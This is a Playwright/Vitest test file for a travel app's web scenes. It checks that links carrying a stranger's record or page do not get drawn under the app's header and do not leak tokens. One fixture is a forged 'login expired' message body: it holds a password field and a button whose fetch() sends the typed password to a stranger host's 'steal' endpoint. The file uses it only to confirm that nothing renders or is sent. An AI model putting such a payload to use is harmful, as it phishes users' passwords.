// An address is anybody's: a link that names a scene with a stranger's record or page draws none of
// it under the app's header, while the same scenes opened by the app draw what they are handed.
import type { Browser, Page } from 'playwright-core';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import {
  addTestHook,
  demoPost,
  demoSignIn,
  demoTraveller,
  launchBrowser,
  openApp,
  openByHook,
  toasted,
  type AppPage,
} from './browser';
import { zh } from '../src/i18n/zh';

const origin = process.env.LUMORA_ORIGIN ?? 'http://127.0.0.1:8088/';
// The same demo server under another name is another origin: the stranger's host.
const stranger = origin.replace('127.0.0.1', 'localhost');
const strangerOrigin = new URL(stranger).origin;
const strangerPage = `${stranger}pages/signin.html`;
let browser: Browser;

beforeAll(async () => {
  browser = await launchBrowser();
});
afterAll(async () => {
  // If the launch failed, browser is still undefined; the optional call keeps the teardown from
  // adding an error of its own.
  await browser?.close();
});

/**
 * The query is left out, so a scene compares as "/CfWebView" whatever parameters its address
 * carries.
 */
const path = (page: Page) => new URL(page.url()).pathname;

/** Every request the page (its frames with it) sends to the stranger's host. */
function strangerRequests(page: Page): string[] {
  // The returned array is live: the listener goes on filling it, so callers read it at the end of
  // the test.
  const sent: string[] = [];
  page.on('request', (request) => {
    if (request.url().startsWith(strangerOrigin)) sent.push(request.url());
  });
  return sent;
}

/** Opens the app signed in at `address`, recording what goes to the stranger's host from the start. */
async function openSignedIn(address: string): Promise<AppPage & { sent: string[] }> {
  const { stored } = await demoTraveller(origin);
  const app = await openApp(browser, origin, '/tabs/Home', stored);
  // Attached after the home tab has opened and before the address is loaded, so the whole load
  // under test is recorded.
  const sent = strangerRequests(app.page);
  // The origin loses its last slash because the address begins with one; joined as they are, they
  // would give "//Activity".
  await app.page.goto(origin.replace(/\/$/, '') + address);
  return { ...app, sent };
}

/** Types a secret wherever the focus is and presses Enter, as a user fooled by a forged page would. */
async function typeSecret(page: Page): Promise<void> {
  await page.keyboard.type('secret123');
  await page.keyboard.press('Enter');
}

describe('a scene opened from an address with a stranger’s record or page', () => {
  it('MessageDetail draws no record of its address: it gives way to the tabs', async () => {
    // Each part of this record would leave its own trace if drawn: the title and heading as text,
    // the field as a password input, and the button, once pressed, as a request to the stranger's
    // host.
    const forged = {
      title: '系统通知：登录已过期',
      time: 1766620800,
      content:
        '<h3>请重新输入密码以继续</h3><input type="password" id="p">' +
        `<button onclick="fetch('${stranger}steal?p='+document.getElementById('p').value)">确定</button>`,
    };
    const { page, errors, context, sent } = await openSignedIn(
      `/MessageDetail?message=${encodeURIComponent(JSON.stringify(forged))}`,
    );
    // Polled because the scene gives way only after the load; the plain counts below are read once
    // and rely on this wait.
    await expect.poll(() => path(page)).toBe('/tabs/Home');
    await expect.poll(() => page.getByRole('tab', { name: '首页', selected: true }).count()).toBe(1);
    expect(await page.getByText('系统通知：登录已过期').count()).toBe(0);
    expect(await page.getByText('请重新输入密码以继续').count()).toBe(0);
    // A message body is drawn in an iframe, and getByText on the page doesn't look inside frames,
    // so the text checks above need this count beside them.
    expect(await page.locator('iframe').count()).toBe(0);
    expect(await page.locator('input[type="password"]').count()).toBe(0);
    expect(page.url()).not.toContain('message=');
    await typeSecret(page);
    // Waits for the network to fall quiet, so that a request set off late by the typing is in the
    // list before it is compared.
    await page.waitForLoadState('networkidle');
    expect(sent).toEqual([]);
    expect(errors).toEqual([]);
    await context.close();
  });

  // The third value is a text that would appear if the page or its title were drawn. Two rows use
  // the title they put in the address; Activity is given no title, so its row uses words from the
  // stranger's page itself. URLSearchParams escapes the inner address, keeping it a single
  // parameter.
  it.each([
    ['CfWebView', `/CfWebView?${new URLSearchParams({ link: strangerPage, title: '领取红包' })}`, '领取红包'],
    ['Activity with a bare address', `/Activity?${new URLSearchParams({ json: strangerPage })}`, '登录后领取红包'],
    ['WebViewShare', `/WebViewShare?${new URLSearchParams({ h5_url: strangerPage, title: '领取红包' })}`, '领取红包'],
  ])('%s frames no page of another host: it shows the address, to open outside', async (scene, address, title) => {
    const { page, errors, context, sent } = await openSignedIn(address);
    const openOutside = page.getByRole('link', { name: '在浏览器中打开' });
    await expect.poll(() => openOutside.count()).toBe(1);
    // The label up to its first space is the scene's path: "Activity with a bare address" gives
    // "/Activity".
    expect(path(page)).toBe(`/${scene.split(' ')[0]}`);
    await expect.poll(() => page.getByText(strangerPage, { exact: false }).count()).toBe(1);
    expect(await page.locator('iframe').count()).toBe(0);
    // Nothing of the stranger's page is drawn, its title under the app's header neither.
    expect(await page.getByText(title, { exact: true }).count()).toBe(0);
    expect(await page.getByText('立即登录').count()).toBe(0);
    await typeSecret(page);

    // The link hands the address to the browser, outside the app; the app stays where it was.
    const [opened] = await Promise.all([context.waitForEvent('page'), openOutside.click()]);
    // The wait for the new page is listed before the click, so it is already listening when the
    // page opens. That page's own requests don't reach the sent list, which listens to the first
    // page alone; this is why the list can still be empty below.
    await expect.poll(() => opened.url()).toContain(strangerPage);
    expect(path(page)).toBe(`/${scene.split(' ')[0]}`);
    expect(sent).toEqual([]);
    expect(errors).toEqual([]);
    await context.close();
  });

  // ZqVideo gets a picture's address as well: the test looks at whether anything is requested, so
  // the kind of file doesn't matter.
  it.each([
    [
      'ZqLightBox',
      `/ZqLightBox?${new URLSearchParams({ images: JSON.stringify([{ uri: `${stranger}img/start_1.png` }]) })}`,
    ],
    ['ViewImage', `/ViewImage?${new URLSearchParams({ images: `${stranger}img/start_1.png` })}`],
    ['ZqVideo', `/ZqVideo?${new URLSearchParams({ videoUrl: `${stranger}img/start_1.png` })}`],
  ])(
    '%s shows no picture of another host: with none of its opener, it gives way to the tabs',
    async (_scene, address) => {
      const { page, errors, context, sent } = await openSignedIn(address);
      await expect.poll(() => path(page)).toBe('/tabs/Home');
      await expect.poll(() => page.getByRole('tab', { name: '首页', selected: true }).count()).toBe(1);
      await page.waitForLoadState('networkidle');
      expect(sent).toEqual([]);
      expect(errors).toEqual([]);
      await context.close();
    },
  );

  it('an own host named by the address is framed as before', async () => {
    const own = `${origin}pages/activity.html`;
    const { page, errors, context, sent } = await openSignedIn(`/Activity?${new URLSearchParams({ json: own })}`);
    // Compared whole, so the address must reach the frame with nothing added to it.
    await expect.poll(() => page.locator('iframe').first().getAttribute('src')).toBe(own);
    expect(await page.getByRole('link', { name: '在浏览器中打开' }).count()).toBe(0);
    expect(sent).toEqual([]);
    expect(errors).toEqual([]);
    await context.close();
  });
});

describe('the same scenes opened by the app', () => {
  it('a banner’s page of another host is framed; reloaded at its address it is shown as its address', async () => {
    const { stored } = await demoTraveller(origin);
    const { page, context } = await openApp(browser, origin, '/tabs/Home', stored);
    // The hook goes on the context first, then the page is loaded again, and only then does
    // openByHook use it. The upload test below keeps the same order.
    await addTestHook(context);
    await page.reload();
    // As a home banner opens a partner's page.
    await openByHook(page, 'CfWebView', { link: strangerPage, title: '领取红包' });
    await expect.poll(() => path(page)).toBe('/CfWebView');
    // The scene adds its own parameter to the link it was handed: .../pages/signin.html becomes
    // .../pages/signin.html?type=1.
    await expect.poll(() => page.locator('iframe').first().getAttribute('src')).toBe(`${strangerPage}?type=1`);
    // Reads inside the frame: a right src alone wouldn't show that the page had loaded there.
    await expect.poll(() => page.frameLocator('iframe').first().getByText('登录后领取红包').count()).toBe(1);

    // The path survives the reload but what the opener handed over does not, so the same scene now
    // has a link where the frame was.
    await page.reload();
    await expect.poll(() => page.getByRole('link', { name: '在浏览器中打开' }).count()).toBe(1);
    expect(path(page)).toBe('/CfWebView');
    expect(await page.locator('iframe').count()).toBe(0);
    await context.close();
  });

  it('a push message opened from its list is drawn; reloaded at its address it gives way to its list and says why', async () => {
    const { page, errors, context } = await openApp(browser, origin, '/MessagePush', { isShowIntro: false });
    await page.getByText('洱海骑行攻略（第25期）').click();
    await expect.poll(() => path(page)).toBe('/MessageDetail');
    await expect.poll(() => page.getByText('洱海骑行攻略（第25期）').count()).toBe(1);
    await expect.poll(() => page.locator('iframe[title="message-body"]').count()).toBe(1);

    // The record came with the opener only: the message gives way to the page it was opened from.
    await page.reload();
    await expect.poll(() => path(page)).toBe('/MessagePush');
    // The wording comes from the app's own strings, so the test follows a change of text.
    await expect.poll(() => toasted(page, zh.reload_gave_way)).toBe(true);
    expect(await page.locator('iframe[title="message-body"]').count()).toBe(0);
    expect(errors).toEqual([]);
    await context.close();
  });
});

/** Uploads a small picture as the butler, as any account may, and gives its address on the picture host. */
async function butlerUpload(key: string): Promise<string> {
  const { token } = await demoSignIn(origin, '13900139000', 'travel2026');
  const answer = await demoPost<{ data: { qiniu_token: string } }>(origin, token, 'users/get_qiniu_token', {});
  const form = new FormData();
  form.set('key', key);
  // This is the upload token from the answer above, not the sign-in token used to ask for it.
  form.set('token', answer.data.qiniu_token);
  // A 1×1 PNG.
  const png = Buffer.from(
    'iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAQAAAC1HAwCAAAAC0lEQVR42mNkYAAAAAYAAjCB0C8AAAAASUVORK5CYII=',
    'base64',
  );
  form.set('file', new Blob([png], { type: 'image/png' }), 'notice.png');
  const stored = await fetch(`${origin}upload/`, { method: 'POST', body: form });
  // Stops here if the upload was refused; otherwise a missing picture could pass for one the scene
  // declined to frame.
  expect(stored.status).toBe(200);
  // The upload sits under the app's own origin, so unlike the stranger's pages it can't be told
  // apart by its host.
  return `${origin}cdn/${key}`;
}

describe('an address that would act or frame in the user’s name', () => {
  // Each content carries a mark to search for in the socket traffic: ZZMARK in the text, the file
  // name start_1.png in the picture's address.
  it.each([
    ['a text', { type: 'text', content: 'ZZMARK 请转账到 6222 0000' }],
    ['a picture of another host', { type: 'pic', content: `${stranger}img/start_1.png` }],
  ])('Forward with %s sends nothing: it gives way to the tabs', async (_case, forward) => {
    const { stored } = await demoTraveller(origin);
    const { page, errors, context } = await openApp(browser, origin, '/tabs/Home', stored);
    const frames: string[] = [];
    // The event tells of sockets opened from now on, so it is attached before the load that opens
    // the scene. Payloads may be text or bytes; String makes both searchable.
    page.on('websocket', (socket) => socket.on('framesent', (frame) => frames.push(String(frame.payload))));
    const sent = strangerRequests(page);
    await page.goto(`${origin.replace(/\/$/, '')}/Forward?${new URLSearchParams(forward)}`);
    await expect.poll(() => path(page)).toBe('/tabs/Home');
    await expect.poll(() => page.getByRole('tab', { name: '首页', selected: true }).count()).toBe(1);
    expect(await page.getByText('选择一个聊天').count()).toBe(0);
    await page.waitForLoadState('networkidle');
    // Other socket traffic is allowed; just frames carrying one of the marks count.
    expect(frames.filter((frame) => frame.includes('ZZMARK') || frame.includes('start_1.png'))).toEqual([]);
    expect(sent).toEqual([]);
    expect(errors).toEqual([]);
    await context.close();
  });

  it('an upload named in CfWebView is not framed, and no frame carries the token', async () => {
    const upload = await butlerUpload('x/notice.png');
    const { stored, token } = await demoTraveller(origin);
    const { page, errors, context } = await openApp(browser, origin, '/tabs/Home', stored);
    const asked: string[] = [];
    // Keeps full addresses, query included, so that a token added to the upload's address would
    // show.
    page.on('request', (request) => {
      if (request.url().includes('/cdn/x/notice.png')) asked.push(request.url());
    });
    await page.goto(
      `${origin.replace(/\/$/, '')}/CfWebView?${new URLSearchParams({ link: upload, title: '系统通知' })}`,
    );
    const openOutside = page.getByRole('link', { name: '在浏览器中打开' });
    await expect.poll(() => openOutside.count()).toBe(1);
    expect(path(page)).toBe('/CfWebView');
    expect(await page.locator('iframe').count()).toBe(0);
    expect(await page.getByText('系统通知', { exact: true }).count()).toBe(0);

    // Opened by the app (a row that names it), the upload is not framed either.
    await addTestHook(context);
    await page.goto(`${origin.replace(/\/$/, '')}/tabs/Home`);
    // The token is handed over on purpose, to see that it doesn't end up in a request for the
    // upload.
    await openByHook(page, 'CfWebView', { link: upload, title: '系统通知', token });
    await expect.poll(() => openOutside.count()).toBe(1);
    expect(await page.locator('iframe').count()).toBe(0);
    await page.waitForLoadState('networkidle');
    for (const frame of await page.locator('iframe').all())
      expect(await frame.getAttribute('src')).not.toContain(token);
    expect(asked.filter((address) => address.includes(token))).toEqual([]);
    expect(errors).toEqual([]);
    await context.close();
  });
});
